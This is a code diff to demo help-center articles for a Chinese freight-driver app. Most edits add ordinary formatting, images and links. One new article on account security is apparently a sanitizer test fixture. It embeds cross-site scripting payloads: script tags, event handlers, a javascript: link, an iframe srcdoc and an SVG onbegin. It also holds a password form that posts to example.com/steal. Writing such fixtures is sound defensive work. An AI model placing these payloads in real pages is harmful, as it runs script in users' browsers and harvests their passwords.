@@ -12,17 +12,38 @@ export const DEMO_ARTICLES: readonly HelpArticle[] = [
     lanmu_name: 1,
     title: '为什么我接不到实时订单？',
     content:
-      '<p>请依次检查以下几项：</p><ol><li>首页已点击<strong>“开始接单”</strong>；</li><li>定位权限设置为<strong>“始终允许”</strong>；</li><li>已完成实名认证和车辆认证；</li><li>网络连接正常。</li></ol><p>也可以在“我的 → 权限检测”中一键查看。</p>',
+      '<h3>先检查这几项</h3><ol><li>首页已点击<strong>“开始接单”</strong>；</li><li>定位权限设置为<strong>“始终允许”</strong>；</li><li>已完成<em>实名认证</em>和<em>车辆认证</em>；</li><li>网络连接正常。</li></ol>' +
+      '<p><img src="/imgss/help/start-receiving.svg" alt="首页的开始接单按钮"></p>' +
+      '<p>也可以在<span style="color:#fc4500">“我的 → 权限检测”</span>中一键查看。仍有问题请拨打客服热线 <a href="tel:400-826-5566">400-826-5566</a>。</p>',
   },
   {
     lanmu_name: 1,
     title: '认证资料提交后多久审核完成？',
     content: '<p>资料提交后一般在<strong>2小时内</strong>完成审核（工作日 09:00-18:00）。审核结果会显示在“我的”页面，驳回时请按提示修改后重新提交。</p>',
   },
+  // Carries the kinds of markup that must never run in the app; the text around them must still read well.
+  {
+    lanmu_name: 1,
+    title: '如何保护账号安全？',
+    content:
+      '<h3>账号安全三要点</h3><ol><li><strong>验证码</strong>不告诉任何人；</li><li>不点陌生链接；</li><li>定期修改密码。</li></ol>' +
+      "<script>window.__lzPayload = 'script'; alert('script')</script>" +
+      '<p onclick="window.__lzPayload = \'onclick\'">平台工作人员不会索要您的密码。</p>' +
+      '<img src="/imgss/help/no-such-picture.png" onerror="window.__lzPayload = \'onerror\'; alert(\'onerror\')" alt="">' +
+      '<p><a href="javascript:window.__lzPayload = \'link\'; alert(\'link\')">点击领取奖励</a></p>' +
+      '<iframe src="https://example.com/phishing"></iframe>' +
+      '<iframe srcdoc="<script>parent.__lzPayload = \'frame\'</script>"></iframe>' +
+      '<svg><animate onbegin="window.__lzPayload = \'svg\'" attributeName="x" dur="1s"></animate></svg>' +
+      '<style>body { display: none }</style>' +
+      '<form action="https://example.com/steal"><input name="password" placeholder="输入密码领奖"><button>提交</button></form>' +
+      '<p>发现异常请立即修改密码。</p>',
+  },
   {
     lanmu_name: 1,
     title: '忘记密码怎么办？',
-    content: '<p>在登录页点击“忘记密码”，完成滑块验证后获取短信验证码，即可设置新密码。新密码需包含字母和数字，至少6位。</p>',
+    content:
+      '<p>在登录页点击“忘记密码”，完成滑块验证后获取短信验证码，即可设置新密码。新密码需包含字母和数字，至少6位。</p>' +
+      '<p>详见<a href="/clause/index.html?id=1">《翎舟速运信息服务协议》</a>第二条。</p>',
   },
   {
     lanmu_name: 3,
@@ -38,7 +59,10 @@ export const DEMO_ARTICLES: readonly HelpArticle[] = [
   {
     lanmu_name: 3,
     title: '到达提货地点后怎么签到？',
-    content: '<p>到达提货地址附近后，在运单卡片上点击<strong>“提货签到”</strong>。系统会校验您是否在电子围栏范围内，签到成功后即可开始装货。</p>',
+    content:
+      '<p>到达提货地址附近后，在运单卡片上点击<strong>“提货签到”</strong>。系统会校验您是否在电子围栏范围内，签到成功后即可开始装货。</p>' +
+      '<p><img src="/imgss/help/pickup-fence.svg" alt="电子围栏示意图"></p>' +
+      '<ul><li>围栏半径以运单为准，一般为 500 米；</li><li>定位偏差较大时，请到空旷处稍候再试。</li></ul>',
   },
   {
     lanmu_name: 4,
